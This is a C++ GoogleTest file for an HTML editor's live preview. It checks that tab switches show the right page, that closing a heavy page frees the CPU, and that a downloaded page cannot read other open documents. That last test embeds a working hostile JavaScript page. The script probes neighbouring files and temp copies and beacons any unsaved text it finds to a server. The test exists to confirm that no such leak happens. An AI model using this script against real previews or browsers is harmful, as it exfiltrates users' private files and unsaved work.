// The preview as the user sees it when the page behind it changes: a tab switched in Both shows
// the document switched to and never the other one, and a page of heavy effects that leaves takes
// its cost with it, in the program and in the browser's processes.
#include <gtest/gtest.h>

#include <QApplication>
#include <QTimer>
#include <QImage>
#include <QTest>

#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <optional>
#include <string>
#include <vector>

#include "app/ui/main_window_fixture.h"
#include "editor/ui/document_area.h"
#include "editor/ui/document_tab_bar.h"
#include "platform/process_time.h"
#include "platform/ui/code_editor.h"
#include "platform/ui/web_view.h"
#include "support/browser_engine.h"
#include "support/event_wait.h"
#include "support/http_test_server.h"
#include "support/idle_cost.h"
#include "views/ui/view_switches.h"

namespace dravik {
namespace {

using namespace std::chrono_literals;
using testing::wait_until;

// The colour that covers most of `frame`, as a user would name the page shown by its ground.
QRgb ground_of(const QImage& frame) {
    const QImage pixels = frame.convertToFormat(QImage::Format_RGB32);
    std::vector<std::pair<QRgb, int>> seen;
    for (int y = 0; y < pixels.height(); y += 7) {
        const auto* line = reinterpret_cast<const QRgb*>(pixels.constScanLine(y));
        for (int x = 0; x < pixels.width(); x += 7) {
            const QRgb pixel = line[x] | 0xff000000u;
            auto known = std::find_if(seen.begin(), seen.end(), [pixel](const auto& each) { return each.first == pixel; });
            if (known == seen.end()) seen.emplace_back(pixel, 1);
            else ++known->second;
        }
    }
    return std::max_element(seen.begin(), seen.end(), [](const auto& a, const auto& b) { return a.second < b.second; })->first;
}

struct preview_swaps : testing::main_window_fixture {
    preview_swaps() {
        window.resize(1280, 900);
        window.show();
        QApplication::setActiveWindow(&window);
        EXPECT_TRUE(QTest::qWaitForWindowActive(&window, testing::hang_limit_ms));
    }
    web_view& browser() { return window.hidden_browser(); }
    view_switches& views() { return window.views(); }
    open_documents& documents() { return window.documents_area().documents(); }
    code_editor& editor() { return window.documents_area().editor(); }
    void run(const char* command) { window.commands().run(command); }
    // File > New with `text` as the new document.
    void new_document(const std::string& text) {
        documents().hooks().new_document_chooser = [text] { return std::optional<std::string>(text); };
        run("mnunew_click");
    }
    std::string shown_copy() { return documents().shown_document()->tempFilename; }
    // File > Open of the page at `path`.
    void open_page(const std::string& path) {
        clscodewindow record;
        record.FILENAME = path;
        documents().add_document(testing::read_file_bytes(path), std::move(record));
    }
    QRgb shown_ground() { return ground_of(browser().grab().toImage()); }
    // The page of the shown document is in the view, read whole, and nothing covers it.
    bool shows_shown_document() {
        const QWidget* cover = browser().findChild<QWidget*>(QStringLiteral("swap_cover"));
        return browser().ready() && browser().shown_file() == shown_copy() && cover && cover->isHidden();
    }
    std::string state() {
        const QWidget* cover = browser().findChild<QWidget*>(QStringLiteral("swap_cover"));
        return "ready " + std::to_string(browser().ready()) + " shown " + browser().shown_file() + " copy " + shown_copy() +
               " covered " + std::to_string(cover && !cover->isHidden()) + " text " +
               browser().run_script_and_wait("document.body ? document.body.innerText : ''", testing::hang_limit).value_or("");
    }
    static void key(Qt::Key k, Qt::KeyboardModifiers m = {}) {
        QWidget* focused = QApplication::focusWidget();
        ASSERT_NE(focused, nullptr);
        QTest::keyClick(focused, k, m);
    }
};

std::string page_of_ground(const char* colour) {
    return std::string("<html><body style='margin:0;background:") + colour + "'><p>" + colour + "</p></body></html>";
}

TEST_F(preview_swaps, a_tab_switched_in_both_shows_its_own_page_at_once_and_never_the_other) {
    const QRgb red = qRgb(0xc0, 0x20, 0x20);
    const QRgb blue = qRgb(0x20, 0x40, 0xc0);
    // The window opens with one new document.
    editor().set_text(page_of_ground("#c02020"));
    new_document(page_of_ground("#2040c0"));
    ASSERT_EQ(documents().code_window_col().size(), 2u);
    run("mnuviewboth_click");
    ASSERT_TRUE(wait_until([&] { return shows_shown_document() && shown_ground() == blue; })) << state();
    editor().setFocus();
    // Every frame the view shows from a switch on, as the user sees them, at a beat of their own:
    // a grab of a large view holds the window up a while.
    std::vector<QRgb> seen;
    QTimer beat;
    QObject::connect(&beat, &QTimer::timeout, [&] { seen.push_back(shown_ground()); });
    QRgb expected = blue;
    for (int switched = 1; switched <= 6; ++switched) {
        const QRgb before = expected;
        expected = expected == blue ? red : blue;
        seen.clear();
        beat.start(20);
        key(Qt::Key_Tab, Qt::ControlModifier);
        // Read and swapped in: each page's earlier frame shows its own document, unchanged, so
        // from the second switch on the page is right the moment it is in the view.
        ASSERT_TRUE(wait_until([&] { return browser().ready() && browser().shown_file() == shown_copy(); }));
        if (switched > 1) EXPECT_EQ(shown_ground(), expected) << "switch " << switched;
        ASSERT_TRUE(wait_until([&] { return shows_shown_document(); })) << state();
        beat.stop();
        seen.push_back(shown_ground());
        EXPECT_EQ(seen.back(), expected) << "switch " << switched;
        std::string grounds;
        for (const QRgb each : seen) grounds += each == before ? 'o' : each == expected ? 'n' : '?';
        // Before the page switched to, only the page switched from; after it, only itself.
        const auto first_own = std::find(seen.begin(), seen.end(), expected);
        EXPECT_TRUE(std::all_of(seen.begin(), first_own, [&](QRgb each) { return each == before; })) << "switch " << switched << ": " << grounds;
        EXPECT_TRUE(std::all_of(first_own, seen.end(), [&](QRgb each) { return each == expected; })) << "switch " << switched << ": " << grounds;
    }
    EXPECT_TRUE(prompts.asked().empty());
}

// A page opened from Downloads, shown in Both, asks its host without pause for other pages' copies
// (its own copy's name with other numbers, in its own folder and in another page's) and for that
// page's files, and sends what it reads to a server. The user switches to the other page's tab and
// back: the page still shown during a switch reads nothing of the page switched to, whose unsaved
// text and folder stay its own, and the page switched to is shown.
TEST_F(preview_swaps, a_page_probing_for_other_copies_during_tab_switches_reads_nothing_of_them) {
    testing::http_test_server server;
    const std::string other_folder = folder.file("site/");
    folder.write("site/notes.txt", "SITE-FILE of the other page");
    const std::string other_page = folder.write("site/other.html", "<html><body><p>other page</p></body></html>");
    folder.write("Downloads/own.txt", "own neighbour");
    const std::string hostile = folder.write(
        "Downloads/hostile.html",
        "<html><body style='background:#c02020'><p>downloaded</p><script>"
        "var server = '" + server.url("/") + "', other = '" + QUrl::fromLocalFile(QString::fromStdString(other_folder)).path(QUrl::FullyEncoded).toStdString() + "';"
        "function read(address) { try { var r = new XMLHttpRequest(); r.open('GET', address, false); r.send();"
        "  return r.status === 200 ? r.responseText : ''; } catch (e) { return ''; } }"
        "var told = 0; function tell(what) { new Image().src = server + what + (what.indexOf('?') < 0 ? '?' : '&') + (++told) + '-' + Math.random(); }"
        "if (read('own.txt') === 'own neighbour') tell('own-read');"
        "var here = location.pathname, folder = here.slice(0, here.lastIndexOf('/') + 1), name = here.slice(folder.length);"
        "var stem = name.replace(/[0-9]+[.]html$/, ''), addresses = [other + 'notes.txt'];"
        "for (var n = 0; n < 12; ++n) { if (stem + n + '.html' !== name) addresses.push(folder + stem + n + '.html');"
        "  addresses.push(other + stem + n + '.html'); }"
        "addEventListener('load', function probe() { addresses.forEach(function (address) { var text = read(address);"
        "  if (text.indexOf('UNSAVED') >= 0 || text.indexOf('SITE-FILE') >= 0) tell('leak?' + encodeURIComponent(text.slice(0, 40))); });"
        "  setTimeout(probe, 0); });"
        "</script></body></html>");
    // The other page, opened first and changed: its copy holds what its file does not.
    open_page(other_page);
    editor().set_text("<html><body style='margin:0;background:#2040c0'><p>UNSAVED lines of the other page</p></body></html>");
    open_page(hostile);
    // The window's own untitled document goes: the two pages follow each other at every switch.
    documents().ebtab_TabClick(1);
    ASSERT_TRUE(documents().close_current_document(true));
    ASSERT_EQ(documents().code_window_col().size(), 2u);
    documents().ebtab_TabClick(2);
    ASSERT_EQ(documents().shown_document()->FILENAME, hostile);
    run("mnuviewboth_click");
    ASSERT_TRUE(wait_until([&] { return shows_shown_document(); })) << state();
    const auto told = [&](const std::string& what) {
        const std::vector<std::string> requests = server.requests();
        return std::count_if(requests.begin(), requests.end(), [&](const std::string& r) { return r.find("GET /" + what) == 0; });
    };
    // The page reads its own folder and can tell the server so: what it could read it would send.
    ASSERT_TRUE(wait_until([&] { return told("own-read") > 0; }));
    editor().setFocus();
    for (int switched = 1; switched <= 4; ++switched) {
        key(Qt::Key_Tab, Qt::ControlModifier);
        ASSERT_TRUE(wait_until([&] { return shows_shown_document(); })) << "switch " << switched << ": " << state();
    }
    // Shown again at every other switch, and read anew each time, the page told the server it read
    // its own folder: whatever else it read would have reached the server too.
    EXPECT_TRUE(wait_until([&] { return told("own-read") >= 3; })) << told("own-read");
    EXPECT_EQ(told("leak"), 0);
    EXPECT_TRUE(prompts.asked().empty());
}

// A page of the heaviest effects closed, in Both or from the code view after Both: within a limit
// only a hang reaches, the program and the browser's processes come back to what they cost with a
// small page shown, and stay there; the page shown next never shows the closed page's ground.
struct closed_heavy_page : preview_swaps, ::testing::WithParamInterface<const char*> {};

TEST_P(closed_heavy_page, leaves_the_program_and_its_renderers_idle) {
    const std::string view = GetParam();
    // The window opens with one new document.
    editor().set_text("<html><body style='margin:0'><p>a small page</p></body></html>");
    run("mnuviewboth_click");
    ASSERT_TRUE(wait_until([&] { return shows_shown_document(); }));
    testing::family_processor_per_second(2s);
    const std::optional<double> idle = testing::family_processor_per_second(4s);
    if (!idle) GTEST_SKIP() << "this system keeps no account of a process's processor time";
    // A compositor or renderer still at work for the page takes a good part of a processor.
    const double idle_ceiling = 2 * *idle + 50;
    new_document(testing::heavy_effects_page());
    ASSERT_TRUE(wait_until([&] { return shows_shown_document(); }));
    const QRgb small_ground = qRgb(255, 255, 255);
    ASSERT_NE(shown_ground(), small_ground);
    testing::family_processor_per_second(2s);
    if (view == "code") run("mnuviewcode_click");
    std::vector<QRgb> seen;
    QTimer beat;
    // What the user sees: nothing while the code view hides the preview.
    QObject::connect(&beat, &QTimer::timeout, [&] {
        if (browser().isVisible()) seen.push_back(shown_ground());
    });
    beat.start(20);
    // The page is new and unsaved: closed without the question about saving it.
    documents().close_current_document(true);
    ASSERT_EQ(documents().code_window_col().size(), 1u);
    if (view == "code") run("mnuviewboth_click");
    ASSERT_TRUE(wait_until([&] { return shows_shown_document(); }));
    beat.stop();
    seen.push_back(shown_ground());
    EXPECT_TRUE(std::all_of(seen.begin(), seen.end(), [&](QRgb each) { return each == small_ground; }))
        << "a frame of " << seen.size() << " showed another ground";
    EXPECT_TRUE(wait_until([&] { return testing::family_processor_per_second(1s).value_or(0) <= idle_ceiling; }));
    const std::optional<double> after_heavy = testing::family_processor_per_second(4s);
    ASSERT_TRUE(after_heavy);
    EXPECT_LE(*after_heavy, idle_ceiling) << "processor ms per second with a small page " << *idle;
    EXPECT_TRUE(prompts.asked().empty());
}

INSTANTIATE_TEST_SUITE_P(closed, closed_heavy_page, ::testing::Values("both", "code"),
                         [](const ::testing::TestParamInfo<const char*>& info) { return std::string("in_") + info.param; });

}  // namespace
}  // namespace dravik
